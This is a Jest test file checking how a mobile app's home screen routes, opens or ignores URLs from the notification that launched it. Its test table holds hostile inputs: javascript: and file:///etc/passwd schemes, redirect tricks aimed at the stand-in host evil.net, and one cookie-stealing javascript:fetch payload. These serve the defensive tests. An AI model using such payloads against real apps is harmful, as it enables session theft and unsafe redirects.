import { HomeScreenState, notificationTarget } from '../../src';
import type { NotificationLaunchDetails, ShellEvent } from '../../src';
import { fakeServices, RecordingController, settingsWith, settle } from './fakes';

const START = 'https://www.example.com/start/index.html';

function launchedWith(launch: NotificationLaunchDetails | null, overrides: Record<string, string | undefined> = {}) {
  const fakes = fakeServices({ launch });
  const events: ShellEvent[] = [];
  fakes.services.report = (event) => events.push(event);
  const state = new HomeScreenState(settingsWith({ app_url: START, ...overrides }), fakes.services);
  const controller = new RecordingController();
  state.setUp();
  return { state, controller, events, ...fakes };
}

beforeEach(() => jest.useFakeTimers());
afterEach(() => jest.useRealTimers());

describe('opening the address of the notification that launched the app', () => {
  it.each<[string, 'loaded' | 'opened' | 'ignored', string | null]>([
    ['https://www.example.com/news/1', 'loaded', 'https://www.example.com/news/1'],
    ['HTTPS://WWW.EXAMPLE.COM/A', 'loaded', 'https://www.example.com/A'],
    [' https://www.example.com/x ', 'loaded', 'https://www.example.com/x'],
    ['http://www.example.com/', 'loaded', 'http://www.example.com/'],
    ['/news/1', 'loaded', 'https://www.example.com/news/1'],
    ['news/1', 'loaded', 'https://www.example.com/start/news/1'],
    ['?id=3', 'loaded', 'https://www.example.com/start/index.html?id=3'],
    ['https://evil.net/x', 'opened', 'https://evil.net/x'],
    ['https://www.example.com@evil.net/', 'opened', 'https://www.example.com@evil.net/'],
    ['//evil.net/x', 'ignored', null],
    ['\\\\evil.net', 'ignored', null],
    ['\\evil.net\\x', 'ignored', null],
    ['/\\evil.net/x', 'ignored', null],
    ['/\t/evil.net/x', 'ignored', null],
    ['javascript:alert(1)', 'ignored', null],
    ['JavaScript:alert(1)', 'ignored', null],
    ['file:///etc/passwd', 'ignored', null],
    ['intent://x#Intent;S.browser_fallback_url=https%3A%2F%2Fwww.example.com%2F;end', 'ignored', null],
    ['mailto:someone@example.com', 'ignored', null],
    ['data:text/html,hi', 'ignored', null],
    ['   ', 'ignored', null],
  ])('payload %j is %s', async (payload, decision, url) => {
    const { state, controller, log, events } = launchedWith({ didNotificationLaunchApp: true, payload });
    state.onCreated(controller);
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    expect(controller.calls).toEqual(decision === 'loaded' ? [`loadUrl ${url}`] : []);
    expect(log.filter((line) => line.startsWith('open'))).toEqual(decision === 'opened' ? [`open ${url}`] : []);
    expect(events).toEqual([expect.objectContaining({ type: 'notification', decision })]);
  });

  it('loads nothing before one second has passed, and loads at one second', async () => {
    const { state, controller } = launchedWith({ didNotificationLaunchApp: true, payload: '/news/1' });
    await settle();
    state.onCreated(controller);
    jest.advanceTimersByTime(999);
    await settle();
    expect(controller.calls).toEqual([]);
    jest.advanceTimersByTime(1);
    await settle();
    expect(controller.calls).toEqual(['loadUrl https://www.example.com/news/1']);
  });

  it.each<[string, NotificationLaunchDetails | null]>([
    ['no launch details', null],
    ['a launch no notification caused', { didNotificationLaunchApp: false, payload: '/news/1' }],
    ['an absent flag', { payload: '/news/1' }],
    ['an empty payload', { didNotificationLaunchApp: true, payload: '' }],
    ['a null payload', { didNotificationLaunchApp: true, payload: null }],
    ['an absent payload', { didNotificationLaunchApp: true }],
  ])('%s loads nothing and does not wait', async (_name, launch) => {
    const { state, controller, log } = launchedWith(launch);
    state.onCreated(controller);
    await settle();
    expect(jest.getTimerCount()).toBe(0);
    expect(log).toEqual(['launch details']);
    expect(controller.calls).toEqual([]);
  });

  it('loads nothing when the web view still does not exist after the wait', async () => {
    const { state, log, uncaught } = launchedWith({ didNotificationLaunchApp: true, payload: 'https://www.example.com/a' });
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    expect(state.hasWebViewController).toBe(false);
    expect(log).toEqual(['launch details']);
    expect(uncaught).toEqual([]);
  });

  it('routes the payload by the link rules of the mode in force', async () => {
    const { state, controller } = launchedWith({ didNotificationLaunchApp: true, payload: 'https://evil.net/' }, { open_external_url_only: '0' });
    state.onCreated(controller);
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    expect(controller.calls).toEqual(['loadUrl https://evil.net/']);
  });

  it('never reports the contents of a payload it refused', async () => {
    const payload = 'javascript:fetch("https://evil.net/?c="+document.cookie)';
    const { state, controller, events } = launchedWith({ didNotificationLaunchApp: true, payload });
    state.onCreated(controller);
    await settle();
    jest.advanceTimersByTime(1000);
    await settle();
    expect(JSON.stringify(events)).not.toContain('evil.net');
  });

  it('a failing launch-details request goes to the uncaught report', async () => {
    const fakes = fakeServices();
    const failure = new Error('no notification service');
    fakes.services.notifications.getLaunchDetails = () => Promise.reject(failure);
    new HomeScreenState(settingsWith(), fakes.services).setUp();
    await settle();
    expect(fakes.uncaught).toEqual([failure]);
  });
});

describe('notificationTarget', () => {
  it.each([
    ['/a', 'not an address', null],
    ['/a', '', null],
    ['https://x.org/a', 'not an address', 'https://x.org/a'],
  ])('payload %j against start address %j gives %j', (payload, start, target) => {
    expect(notificationTarget(payload, start)).toBe(target);
  });
});
